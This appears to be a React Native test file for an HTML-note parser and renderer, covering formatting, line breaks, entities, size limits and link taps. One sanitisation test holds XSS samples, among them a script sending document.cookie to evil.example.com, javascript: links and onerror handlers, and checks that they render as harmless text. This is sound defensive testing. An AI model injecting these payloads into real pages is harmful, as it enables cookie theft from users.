/*
 * Checks how server notes are read into blocks and drawn, from formatting and dropped content to
 * size limits and link taps. Cases that flatten blocks with texts or plainText compare markers and
 * text only; style, depth and address are checked where a case maps the blocks or inlines itself.
 * The size cases use the real parser and renderer against the clock, with their bounds taken from
 * the exported limits.
 */
import React from 'react';
import {fireEvent, render} from '@testing-library/react-native';
import HtmlText from '../HtmlText';
import {MAX_OPEN} from '../htmlEvents';
import {
  CUT_MARK,
  MAX_BLOCKS,
  MAX_DRAWN,
  MAX_PIECES,
  parseSimpleHtml,
  plainText,
} from '../simpleHtml';

/**
 * One string for each block, so a block boundary stays distinct from a line break inside a block,
 * which plainText would show alike.
 */
const texts = (html: string) =>
  parseSimpleHtml(html).map(b => b.marker + b.inlines.map(i => i.text).join(''));

describe('parseSimpleHtml', () => {
  it('keeps paragraphs, breaks, lists and formatting', () => {
    const blocks = parseSimpleHtml(
      '<p>Agenda for <b>Q3</b> &amp; <i>planning</i>:</p><ol><li>Numbers</li><li>Hiring</li></ol>' +
        '<ul><li>one</li></ul><p>line<br>next\n  line</p>',
    );
    // Each list has its own counter and marker kind. In the last paragraph the line feed of the
    // source stays a break, while the two blanks after it are dropped.
    expect(blocks.map(b => b.marker + b.inlines.map(i => i.text).join(''))).toEqual([
      'Agenda for Q3 & planning:',
      '1. Numbers',
      '2. Hiring',
      '• one',
      'line\nnext\nline',
    ]);
    // The decoded "&" arrives as a text event of its own; it and the blanks around it share one
    // style, so they are joined into the single piece " & ".
    expect(blocks[0].inlines.map(i => [i.text, i.bold, i.italic])).toEqual([
      ['Agenda for ', false, false],
      ['Q3', true, false],
      [' & ', false, false],
      ['planning', false, true],
      [':', false, false],
    ]);
    // The item is flushed when it closes, before its list is popped, so the depth still counts
    // that list.
    expect(blocks[1].depth).toBe(1);
  });

  it('renders hostile markup as harmless text', () => {
    const html =
      '<p onclick="steal()">Read <a href="javascript:alert(document.cookie)">this</a> and ' +
      '<a href="https://security.example.com/guide" onmouseover="x()">the guide</a>.</p>' +
      '<script>fetch("https://evil.example.com/"+document.cookie)</script>' +
      '<img src="https://evil.example.com/pixel.png" onerror="steal()">' +
      '<iframe src="https://evil.example.com/"></iframe><style>body{display:none}</style>' +
      '<p>5 &lt; 6 &amp;&amp; &quot;quoted&quot; &#x1F600; <a href="//evil.example.com">no scheme</a></p>' +
      '<a href="&#106;avascript:alert(1)">encoded</a>';
    const blocks = parseSimpleHtml(html);
    expect(plainText(blocks)).toBe(
      'Read this and the guide.\n5 < 6 && "quoted" 😀 no scheme\nencoded',
    );
    // Attribute entities are decoded before the address is judged, so "&#106;avascript:" is
    // refused just like the plain spelling. Refused links keep their text with a null address.
    const links = blocks.flatMap(b => b.inlines).filter(i => i.href !== null);
    expect(links.map(i => [i.text, i.href])).toEqual([
      ['the guide', 'https://security.example.com/guide'],
    ]);
    expect(plainText(blocks)).not.toMatch(/steal|evil|fetch|display/);
  });

  it('gives nothing for notes of blanks, breaks or dropped content only', () => {
    expect(texts('  \n ')).toEqual([]);
    expect(texts('<script>x</script><style>y</style>')).toEqual([]);
    expect(texts('<p> </p>')).toEqual([]);
  });

  it('survives unclosed and misnested tags', () => {
    // Closing the bold element also closes the italic one opened inside it, and the new paragraph
    // flushes what came before.
    expect(texts('<b>bold <i>both</b> after<p>new')).toEqual(['bold both after', 'new']);
    // A skipped element that is never closed takes the rest of the note with it.
    expect(texts('<script>never closed <p>hidden')).toEqual([]);
  });
});

describe('line breaks and entities', () => {
  it.each([
    [
      'a line break',
      'Bring the signed NDA.\nLunch is provided.',
      ['Bring the signed NDA.\nLunch is provided.'],
    ],
    ['CR LF and CR', 'a\r\nb\rc', ['a\nb\nc']],
    ['paragraphs', '<p>First point.</p><p>Second point.</p>', ['First point.', 'Second point.']],
    ['<br>', 'a<br>b', ['a\nb']],
    ['<br/>', 'a<br/>b<BR />c', ['a\nb\nc']],
    ['</br>', 'a</br>b', ['a\nb']],
    ['a backslash and "n"', 'First line\\nSecond line', ['First line\nSecond line']],
    ['blanks around a break', 'a  \n  b', ['a\nb']],
    ['an empty line kept', 'a\n\nb', ['a\n\nb']],
    ['breaks at the ends dropped', '\n\\n a \n', ['a']],
    ['breaks between blocks', '<p>One</p>\r\n<p>two</p>', ['One', 'two']],
    ['a break before styled text', 'a\n<b>b</b>', ['a\nb']],
    ['a lone backslash', 'C:\\temp \\', ['C:\\temp \\']],
  ])('%s', (_name, html, shown) => {
    // Each array entry is one block. Breaks are held back until the next visible character, even
    // across styled pieces, so those at the ends or between blocks vanish and the one before bold
    // text survives.
    expect(texts(html)).toEqual(shown);
  });

  it.each([
    ['typed comparisons', 'if a&lt;b and c&gt;d then', 'if a<b and c>d then'],
    ['a typed tag', '&lt;p&gt;not markup&lt;&#47;p&gt;', '<p>not markup</p>'],
    ['decoded once', '&amp;lt; &amp;amp;', '&lt; &amp;'],
    ['server markup', '<p>a &amp; <b>b</b></p>', 'a & b'],
    ['a bare "<"', 'a < b and c > d', 'a < b and c > d'],
  ])('%s: read as HTML, then decoded once', (_name, html, shown) => {
    // The source "&amp;lt;" must show as "&lt;"; decoding a second time would turn it into "<".
    expect(plainText(parseSimpleHtml(html))).toBe(shown);
  });
});

describe('bounds', () => {
  it('keeps MAX_OPEN levels; deeper content is text of the deepest kept level', () => {
    // The bold elements fill the stack, so the italic tag is read as absent and its text stays
    // bold only. The script is still left out, because skipping is decided before the nesting
    // limit.
    const deep = parseSimpleHtml(`${'<b>'.repeat(MAX_OPEN)}<i>deep</i> <script>x()</script>ok`);
    expect(deep.flatMap(b => b.inlines).map(i => [i.text, i.bold, i.italic])).toEqual([
      ['deep ok', true, false],
    ]);
    const lists = parseSimpleHtml(`${'<ul><li>'.repeat(200)}last`);
    // A list level holds two open elements, the list and its item, so 24 open elements allow 12
    // levels.
    expect(Math.max(...lists.map(b => b.depth))).toBeLessThanOrEqual(MAX_OPEN / 2);
    expect(plainText(lists).endsWith('last')).toBe(true);
    // Nesting within the bound is kept as it was.
    const kept = parseSimpleHtml('<ul><li>a<ul><li>b</li></ul></li></ul>');
    // The inner list flushes "a" before adding its own level, so "a" keeps depth 1 and "b" gets 2.
    expect(kept.map(b => [b.marker, b.depth])).toEqual([
      ['\u2022 ', 1],
      ['\u2022 ', 2],
    ]);
  });

  const MB = 1024 * 1024;
  // Rounding up makes the note at least 1 MB: "word " is repeated 209716 times, giving 1048580
  // characters.
  const note = (unit: string) => unit.repeat(Math.ceil(MB / unit.length));

  // The last column tells whether a cut mark is expected. Nested tags alone hold no text to lose;
  // paragraphs and empty items reach the block limit, plain words the character limit, and
  // alternating styles the piece limit.
  it.each([
    ['nested lists', '<ul><li>', false],
    ['nested bold', '<b>', false],
    ['paragraphs', '<p>x</p>', true],
    ['empty list items', '<li></li>', true],
    ['plain words', 'word ', true],
    ['styles in turn', '<b>a</b><i>b</i>', true],
  ])('1 MB of %s parses and draws in well under a second', (_name, unit, cut) => {
    const html = note(unit);
    const started = Date.now();
    const view = render(<HtmlText html={html} linkColor="#000" onLinkPress={() => {}} />);
    // The time covers one parse and the render; unmounting and the second parse below are left
    // out.
    const elapsed = Date.now() - started;
    view.unmount();
    expect(elapsed).toBeLessThan(1000);
    const blocks = parseSimpleHtml(html);
    expect(blocks.length).toBeLessThanOrEqual(MAX_BLOCKS);
    // The cut mark is an inline of its own, added after the pieces were counted.
    expect(blocks.flatMap(b => b.inlines).length).toBeLessThanOrEqual(MAX_PIECES + 1);
    // The allowance covers the line feeds that plainText puts between blocks, and the cut mark.
    expect(plainText(blocks).length).toBeLessThanOrEqual(MAX_DRAWN + blocks.length + 1);
    expect(plainText(blocks).endsWith(CUT_MARK)).toBe(cut);
  });

  it('a note within the bounds is not cut; blanks beyond them are no cut', () => {
    expect(texts('<p>short</p>')).toEqual(['short']);
    // Exactly 10000 characters use up the budget without a cut, since a cut needs visible text
    // beyond it.
    expect(texts('x'.repeat(MAX_DRAWN))).toEqual(['x'.repeat(MAX_DRAWN)]);
    expect(texts(' '.repeat(2 * MAX_DRAWN))).toEqual([]);
    expect(texts(`x${' '.repeat(2 * MAX_DRAWN)}`)).toEqual(['x']);
  });
});

describe('HtmlText', () => {
  it('reports link taps with the address and nothing for plain text', () => {
    const onLinkPress = jest.fn();
    const {getByText} = render(
      <HtmlText
        html='<p>See <a href="https://a.example.com/x">the page</a> or <a href="javascript:x()">that</a></p>'
        linkColor="#1F6FEB"
        onLinkPress={onLinkPress}
      />,
    );
    fireEvent.press(getByText('the page'));
    // The refused address is null, so "that" has the style of the " or " before it and joins it in
    // one piece without a press handler.
    fireEvent.press(getByText(' or that'));
    expect(onLinkPress.mock.calls).toEqual([['https://a.example.com/x']]);
  });
});
